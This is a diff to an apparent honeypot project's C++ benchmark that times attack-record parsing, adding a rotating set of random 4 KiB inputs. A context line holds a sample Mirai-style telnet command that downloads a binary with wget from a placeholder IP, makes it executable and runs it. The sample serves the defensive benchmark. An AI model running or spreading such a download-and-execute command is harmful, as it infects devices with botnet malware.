@@ -1,6 +1,7 @@
 // Analysis cost per captured connection: buildAttackRecord on an HTTP scan request, a
 // Log4Shell request, a Mirai-style telnet download line and 4 KiB of random bytes. Prints the
-// median of several repetitions per payload (target: under 30 us for the 4 KiB payload).
+// median of several repetitions per payload (target: under 30 us for the 4 KiB payload). The
+// CPU column is the figure to read on a shared machine.
 //   cmake --build <build> --target bench_analysis && <build>/bench/bench_analysis
 #include "honeypot/analysis.h"
 
@@ -8,6 +9,7 @@
 
 #include <random>
 #include <string>
+#include <vector>
 
 namespace {
 
@@ -34,14 +36,28 @@ const std::string kMiraiTelnet =
     "cd /tmp || cd /var/run || cd /dev/shm; wget http://198.51.100.23/bins/mirai.x86 -O - > .x; "
     "chmod 777 .x; ./.x telnet.x86; /bin/busybox ECCHI\r\n";
 
-std::string randomBytes(std::size_t n) {
-  std::mt19937_64 rng(20261215);
+std::string randomBytes(std::size_t n, std::uint64_t seed = 20261215) {
+  std::mt19937_64 rng(seed);
   std::string s(n, '\0');
   for (char& c : s) c = static_cast<char>(rng() & 0xff);
   return s;
 }
 
 const std::string kRandom4K = randomBytes(4096);
+
+// Distinct random payloads in turn, so that neither the branch predictor nor the expression
+// engine's state cache can learn one input.
+void runRandomRotating(benchmark::State& state) {
+  std::vector<std::string> payloads;
+  for (std::uint64_t i = 0; i < 256; ++i) payloads.push_back(randomBytes(4096, i + 1));
+  std::size_t next = 0;
+  for (auto _ : state) {
+    const std::string& p = payloads[next++ % payloads.size()];
+    auto a = buildAttackRecord("198.51.100.23", 51234, 12345, "", AcceptTime::Now(), p);
+    benchmark::DoNotOptimize(a);
+  }
+  state.SetBytesProcessed(static_cast<int64_t>(state.iterations() * 4096));
+}
 
 void run(benchmark::State& state, const std::string& payload, int port) {
   for (auto _ : state) {
@@ -59,6 +75,7 @@ BENCHMARK_CAPTURE(run, http_scan, kHTTPScan, 80)->Apply(configure);
 BENCHMARK_CAPTURE(run, log4shell, kLog4Shell, 8080)->Apply(configure);
 BENCHMARK_CAPTURE(run, mirai_telnet, kMiraiTelnet, 23)->Apply(configure);
 BENCHMARK_CAPTURE(run, random_4k, kRandom4K, 12345)->Apply(configure);
+BENCHMARK(runRandomRotating)->Name("run/random_4k_rotating")->Apply(configure);
 
 }  // namespace
 
